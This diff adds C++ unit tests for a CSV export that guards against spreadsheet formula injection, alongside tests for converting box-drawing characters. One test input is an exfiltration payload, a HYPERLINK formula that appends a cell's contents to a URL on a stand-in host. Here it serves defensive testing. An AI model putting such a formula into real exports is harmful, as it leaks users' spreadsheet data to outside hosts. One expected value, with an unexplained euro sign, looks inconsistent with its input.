@@ -215,6 +215,35 @@ TEST_F(Preview, ExportsTheSavedFileAndOpensTheCsv) {
     }
 }
 
+TEST_F(Preview, TextsASpreadsheetWouldTakeForFormulasAreExportedAsText) {
+    // Names and notes come from outside: the export must not hand the
+    // spreadsheet a formula, while numbers and amounts stay numbers.
+    const struct {
+        const char* cella;  // as the listing prints it between two bars
+        const char* csv;    // the field written, default settings
+    } casi[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1)", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1)\""},
+        {"  =1+1", "'  =1+1"},
+        {"+39 0541 123456", "'+39 0541 123456"},
+        {"@SOMMA(A1:A9)", "'@SOMMA(A1:A9)"},
+        {"-1+2", "'-1+2"},
+        {"\tTAB", "'\tTAB"},
+        {"ROSSI", "ROSSI"},
+        {"  -12,50", " €-12.50"},
+        {"+5", "+5"},
+        {"-7", "-7"},
+    };
+    std::vector<std::string> righe;
+    for (const auto& c : casi) righe.push_back(std::string("\xB3") + c.cella + "\xB3");
+    ASSERT_TRUE(ScriviFileStampa(righe));
+    auto& a = ui.start<Anteprima>();
+    a.Tasto(7).click();
+    const auto csv = files::SplitLines(files::ReadAll("fd3.csv").value_or(""));
+    ASSERT_GE(csv.size(), std::size(casi));
+    for (size_t i = 0; i < std::size(casi); ++i) EXPECT_EQ(csv[i], std::string(",") + casi[i].csv + ",") << casi[i].cella;
+    EXPECT_EQ(ui.documents(), std::vector<std::string>{"fd3.csv"});
+}
+
 TEST_F(Preview, ExportThatCannotWriteTellsAndOpensNothing) {
     ASSERT_TRUE(ScriviFileStampa({"1,50"}));
     std::filesystem::create_directory(data.path() / "fd3.csv");
@@ -241,7 +270,7 @@ TEST(RigaXLS, EachCharacterByItsNeighbours) {
     } casi[] = {
         {"\xC4\xC4\xC4", "   "},              // a rule becomes blanks
         {"\xC4\xC4\xB4", "  ,"},              // a right tee ends it with the separator
-        {"\xC4\xB4\xC4", "   "},              // inside the line it is a blank
+        {"\xC4\xC4\xB4\xC4\xC4\xC4", "      "},  // inside the line it is a blank
         {"|a|", ",a,"},
         {",5", " 5"},                         // no digit before: not a decimal comma
         {".5", ".5"},
@@ -257,6 +286,7 @@ TEST(RigaXLS, EachCharacterByItsNeighbours) {
         {"\xB3" "CANT\xD9\xB3\xC0NGELO\xB3", ",CANT\xD9,\xC0NGELO,"},
         {"\xB3" "D\xB4" "ANNA\xB3", ",D\xB4" "ANNA,"},
         {"\xC0\xC4\xC1\xC4\xD9", ", , ,"},  // while a bottom rule keeps its corners
+        {"\xB3" "J\xC4GER HANS\xB3\xC1LVAREZ\xB3", ",J\xC4GER HANS,\xC1LVAREZ,"},
         // a quote in a field is quoted, as spreadsheets expect
         {"\xB3" "A \"B\"\xB3", ",\"A \"\"B\"\"\","},
     };
